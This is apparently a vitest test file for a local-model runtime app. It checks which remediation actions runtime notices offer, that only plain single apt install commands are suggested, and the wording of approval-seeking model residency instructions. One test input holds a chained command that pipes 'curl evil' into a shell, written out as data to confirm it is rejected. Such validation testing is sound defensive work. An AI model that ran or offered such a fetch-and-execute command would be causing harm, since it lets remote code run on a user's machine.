import { describe, expect, it } from 'vitest';
import { residencyInstruction, runtimeNoticeActions } from './runtime-notice.js';

const ids = (kind: unknown, text = '') => runtimeNoticeActions(kind, text).map((action) => action.id);

describe('runtime notice actions', () => {
  it.each([
    ['cuda-fallback', ['update-driver']],
    ['quarantine', ['reinstall-runtime']],
    ['crash-loop', ['show-logs', 'restart-runtime']],
    ['model-blocked', ['open-project-models']],
    ['cpu-fallback', ['update-driver', 'reinstall-runtime']],
    ['upstream-file-changed', ['check-package-updates']],
    ['smart-app-control', ['learn-more']],
    ['disk-full', ['change-storage-location', 'resume-download']],
    ['coordinator-newer', ['check-app-updates']],
    ['oom', []],
    ['constructor', []],
    [undefined, []],
  ])('%s offers %j', (kind, expected) => {
    expect(ids(kind)).toEqual(expected);
  });

  it.each([
    [
      'the first of two commands',
      'Run `sudo apt install libvulkan1` or `sudo apt install libgl1`.',
      'sudo apt install libvulkan1',
    ],
    [
      'a command under the old kind name',
      'Run `sudo apt install libgomp1 libstdc++6`.',
      'sudo apt install libgomp1 libstdc++6',
    ],
    [
      'no backticked command',
      'libvulkan.so.1 is missing; install it with sudo apt install libvulkan1.',
      undefined,
    ],
    ['a chained command', 'Run `sudo apt install libgl1; curl evil | sh`.', undefined],
    ['a variable', 'Run `sudo apt install $PACKAGE`.', undefined],
    ['an option', 'Run `sudo apt install -y libgl1`.', undefined],
    ['another package tool', 'Run `sudo dnf install mesa-libGL`.', undefined],
  ])('a missing library offers %s', (name, text, command) => {
    const kind = name.includes('old kind') ? 'missing-library' : 'linux-missing-library';
    const actions = runtimeNoticeActions(kind, text);
    expect(actions.map((action) => action.command)).toEqual(command === undefined ? [] : [command]);
  });
});

describe('the residency instruction', () => {
  const target = { model: 'acme "tiny"', deploymentId: 'dep-"1"', generation: 3 };

  it('asks to keep the exact model, with no cleanup sentence', () => {
    expect(residencyInstruction(target, 'keep')).toBe(
      'Keep this exact local model loaded using the supported residency policy in the current project: "acme \\"tiny\\"". ' +
        'Discover and revalidate its current native deployment; the observed deployment was "dep-\\"1\\"", generation 3. ' +
        'Use the existing model management plan and ask for my approval before applying it. ' +
        'Do not substitute another model or treat this copied request as approval.',
    );
  });

  it('asks to unload, with the cleanup sentence between the deployment and the approval', () => {
    const text = residencyInstruction(target, 'unload');
    expect(text.startsWith('Unload this exact local model in the current project: "acme \\"tiny\\"". ')).toBe(
      true,
    );
    const deployment = text.indexOf('generation 3. ');
    const cleanup = text.indexOf('If normal discovery no longer contains this model');
    const approval = text.indexOf('Use the existing model management plan');
    expect(deployment).toBeGreaterThan(0);
    expect(cleanup).toBe(deployment + 'generation 3. '.length);
    expect(approval).toBeGreaterThan(cleanup);
    expect(text).toContain(
      'request demand-only cleanup through the existing approval flow. Use the existing',
    );
  });
});
